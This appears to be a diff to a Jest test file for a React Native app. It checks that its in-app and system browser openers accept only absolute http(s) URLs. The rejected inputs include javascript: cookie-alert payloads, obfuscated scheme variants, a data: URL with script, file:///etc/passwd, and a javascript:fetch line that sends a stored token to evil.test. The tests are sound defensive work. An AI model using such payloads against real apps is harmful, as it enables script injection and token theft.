@@ -1,7 +1,10 @@
 import * as WebBrowser from 'expo-web-browser';
+import { Linking } from 'react-native';
 
 import { ErrorUtility } from '../errors/ErrorUtility';
+import { isWebAddress } from './isWebAddress';
 import { normalizeUrl } from './normalizeUrl';
+import { openInSystemBrowserAsync } from './openInSystemBrowserAsync';
 import { openWebBrowserAsync } from './openWebBrowserAsync';
 
 jest.mock('expo-web-browser', () => ({ openBrowserAsync: jest.fn() }));
@@ -62,5 +65,76 @@ describe('openWebBrowserAsync', () => {
     expect(capture).not.toHaveBeenCalled();
     expect(consoleError).not.toHaveBeenCalled();
     capture.mockRestore();
+  });
+});
+
+describe('the one rule of every opener: absolute http(s) only', () => {
+  let consoleError: jest.SpyInstance;
+  let openURL: jest.SpyInstance;
+  beforeEach(() => {
+    openBrowserAsync.mockReset().mockResolvedValue({ type: 'dismiss' });
+    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    consoleError = jest.spyOn(console, 'error').mockImplementation(() => undefined);
+  });
+  afterEach(() => {
+    openURL.mockRestore();
+    consoleError.mockRestore();
+  });
+
+  const openers: [string, (url: string) => Promise<unknown>, () => jest.Mock | jest.SpyInstance][] = [
+    ['the in-app browser', openWebBrowserAsync, () => openBrowserAsync],
+    ['the system browser', openInSystemBrowserAsync, () => openURL],
+  ];
+
+  // [address, what the platform is handed, or undefined when nothing may open]
+  const addresses: [string, string | undefined][] = [
+    ['https://example.test/a?b=1', 'https://example.test/a?b=1'],
+    ['http://example.test', 'http://example.test'],
+    ['HTTPS://EXAMPLE.TEST/', 'HTTPS://EXAMPLE.TEST/'],
+    [' https://example.test/ ', 'https://example.test/'],
+    ['\thttps://example.test/', 'https://example.test/'],
+    ['javascript:alert(document.cookie)', undefined],
+    ['JavaScript:alert(1)', undefined],
+    [' javascript:alert(1)', undefined],
+    ['\tjavascript:alert(1)', undefined],
+    ['java\tscript:alert(1)', undefined],
+    ['javascript:alert(1)//http://example.test', undefined],
+    ['data:text/html,<script>alert(1)</script>', undefined],
+    ['intent://scan/#Intent;scheme=zxing;end', undefined],
+    ['file:///etc/passwd', undefined],
+    ['saltova://open?screen=Dev', undefined],
+    ['//example.test/', undefined],
+    ['https://', undefined],
+    ['see https://example.test', undefined],
+    ['', undefined],
+  ];
+
+  describe.each(openers)('%s', (_name, open, platform) => {
+    it.each(addresses)('%j → %j', async (url, opened) => {
+      const report = jest.spyOn(ErrorUtility, 'throwError');
+      if (opened === undefined) {
+        await expect(open(url)).rejects.toThrow('Only http(s) addresses are opened');
+        expect(platform()).not.toHaveBeenCalled();
+        expect(report).toHaveBeenCalledTimes(1);
+      } else {
+        await open(url);
+        expect(platform()).toHaveBeenCalledWith(opened);
+        expect(report).not.toHaveBeenCalled();
+      }
+      report.mockRestore();
+    });
+  });
+
+  it('names only the scheme of a refused address in the report', async () => {
+    const report = jest.spyOn(ErrorUtility, 'throwError');
+    await expect(openWebBrowserAsync('javascript:fetch("https://evil.test/?t="+localStorage.token)')).rejects.toThrow('scheme: javascript');
+    expect(String(report.mock.calls[0][0])).not.toContain('evil.test');
+    report.mockRestore();
+  });
+
+  it('tells the screens that check first the same answer', () => {
+    for (const [url, opened] of addresses) expect([url, isWebAddress(url)]).toEqual([url, opened !== undefined]);
+    expect(isWebAddress(undefined)).toBe(false);
+    expect(isWebAddress('https://x.test/%zz')).toBe(false);
   });
 });
